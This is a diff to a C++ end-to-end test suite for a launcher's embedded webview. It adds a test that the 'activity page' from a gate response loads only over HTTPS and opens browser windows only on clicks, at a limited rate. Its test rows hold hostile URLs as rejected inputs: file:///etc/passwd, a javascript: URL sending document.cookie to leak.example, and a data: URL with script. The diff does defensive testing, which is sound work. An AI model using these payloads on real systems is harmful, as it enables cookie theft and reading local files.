@@ -64,9 +64,7 @@ class SettingsE2E : public ::testing::Test {
         << "<html><head><title>Activity page</title></head><body style=\"margin:0\">"
            "<a href=\"" << nginx_->HttpUrl() << "web/news.html\" target=\"_blank\" "
            "style=\"display:block;width:100vw;height:100vh;background:#c33\">News</a></body></html>";
-    std::string others = R"({\"DlcAddr\":[\")" + nginx_->HttpUrl() + R"(cdn/\"],\"ActivityAddr\":\")" + activity_ + R"(\"})";
-    std::ofstream(dir_ / "www/gate/get/urls")
-        << R"({"DlcAddr":[")" << nginx_->HttpUrl() << R"(cdn/"],"Others":")" << others << R"("})";
+    WriteGate(activity_);
     // The system browser is a script that notes what it was asked to open.
     std::ofstream(dir_ / "browser.sh") << "#!/bin/sh\necho \"$1\" >> " << (dir_ / "opened.txt").string() << "\n";
     fs::permissions(dir_ / "browser.sh", fs::perms::owner_all);
@@ -81,6 +79,17 @@ class SettingsE2E : public ::testing::Test {
     fs::remove_all(dir_, ec);
   }
 
+  // The gate's answer, naming `activity` as the activity page.
+  void WriteGate(const std::string& activity) {
+    std::string others = R"({\"DlcAddr\":[\")" + nginx_->HttpUrl() + R"(cdn/\"],\"ActivityAddr\":\")" + activity + R"(\"})";
+    std::ofstream(dir_ / "www/gate/get/urls")
+        << R"({"DlcAddr":[")" << nginx_->HttpUrl() << R"(cdn/"],"Others":")" << others << R"("})";
+  }
+  size_t RequestsFor(const std::string& prefix) {
+    size_t n = 0;
+    for (const auto& request : nginx_->Requests()) n += request.uri.rfind(prefix, 0) == 0;
+    return n;
+  }
   void WriteBaseConfig(const std::string& activityUrl = {}) {
     std::string url = nginx_->HttpUrl();
     std::ofstream(dir_ / "app/save/setting.json")
@@ -110,7 +119,8 @@ class SettingsE2E : public ::testing::Test {
     if (runtime != WebRuntime::kNone) {
       fs::path plugin = runtime == WebRuntime::kReal ? fs::path(VLM_WEB_PLUGIN_DIR) : fs::path(VLM_FAKE_WEB_PLUGIN_DIR);
       fs::create_directories(dir_ / "app/cef");
-      fs::copy_file(plugin / "libvlm_webview.so", dir_ / "app/cef/libvlm_webview.so");
+      fs::copy_file(plugin / "libvlm_webview.so", dir_ / "app/cef/libvlm_webview.so",
+                    fs::copy_options::overwrite_existing);
     }
     launcher_ = testing::Spawn({(dir_ / "app" / "launcher").string()}, Environment(),
                                       (dir_ / "launcher.log").string());
@@ -452,6 +462,51 @@ TEST_F(SettingsE2E, LegalLinksOpenOutsideAndTheLauncherUpdateReports) {
   };
   EXPECT_TRUE(Eventually([&] { return sent("\"action_id\":\"21\"") && sent("event_name=click_launch_update_launcher"); }, 15s));
   EXPECT_EQ(Quit(), 0);
+}
+
+// The gate names the activity page; only a web address over TLS (or plain http to this
+// machine with "AllowLoopbackHttp") is shown: a local file, a script or an inline document
+// would run with the page's powers inside the launcher. A page shown opens the user's
+// browser only on a click, a few times a minute.
+TEST_F(SettingsE2E, TheGatesActivityPageIsShownOnlyFromTheWebAndOpensWindowsOnlyOnClicks) {
+  struct Row {
+    std::string address;
+    bool shown;
+  };
+  const Row rows[] = {
+      {"file:///etc/passwd", false},
+      {"javascript:location=`https://leak.example/`+document.cookie", false},
+      {"data:text/html,<script>open(`https://leak.example/`)</script>", false},
+      {"http://act.example/a?id=3", false},
+      {"https://act.example/a?id=3#popups=20", true},
+  };
+  const std::string news = "https://popup.example/news?id=7\n";
+  for (const Row& row : rows) {
+    SCOPED_TRACE(row.address);
+    WriteGate(row.address);
+    const size_t before = RequestsFor("/cdn/");
+    Start(WebRuntime::kFake);
+    // The launcher pass asks the content server after it has read the gate's options.
+    ASSERT_TRUE(Eventually([&] { return RequestsFor("/cdn/") > before; }, 20s)) << ReadFile(dir_ / "launcher.log");
+    // Reload the page twice: the plugin names its page a turn of the loop after a load.
+    for (int i = 0; i < 2; ++i) ASSERT_TRUE(Do({{"cmd", "message"}, {"window", "Launcher"}, {"msg", 2226}}));
+    if (!row.shown) {
+      EXPECT_EQ(Text("Launcher", "webview"), "");
+      EXPECT_EQ(Quit(), 0);
+      continue;
+    }
+    ASSERT_TRUE(Eventually([&] { return Text("Launcher", "webview").rfind("loaded " + row.address + "&lang=", 0) == 0; }))
+        << Text("Launcher", "webview");
+    // The page asked for 20 windows by itself as it loaded; the first line the browser
+    // gets is the click's.
+    ASSERT_TRUE(Click("Launcher", "webview"));
+    ASSERT_TRUE(Eventually([&] { return !ReadFile(dir_ / "opened.txt").empty(); }));
+    EXPECT_EQ(ReadFile(dir_ / "opened.txt"), news);
+    for (int i = 0; i < 5; ++i) ASSERT_TRUE(Click("Launcher", "webview"));
+    ASSERT_TRUE(Eventually([&] { return ReadFile(dir_ / "opened.txt").size() >= 3 * news.size(); }));
+    EXPECT_EQ(Quit(), 0);
+    EXPECT_EQ(ReadFile(dir_ / "opened.txt"), news + news + news);
+  }
 }
 
 TEST_F(SettingsE2E, RealWebRuntimeShowsTheActivityPageAndOpensNewWindowsOutside) {
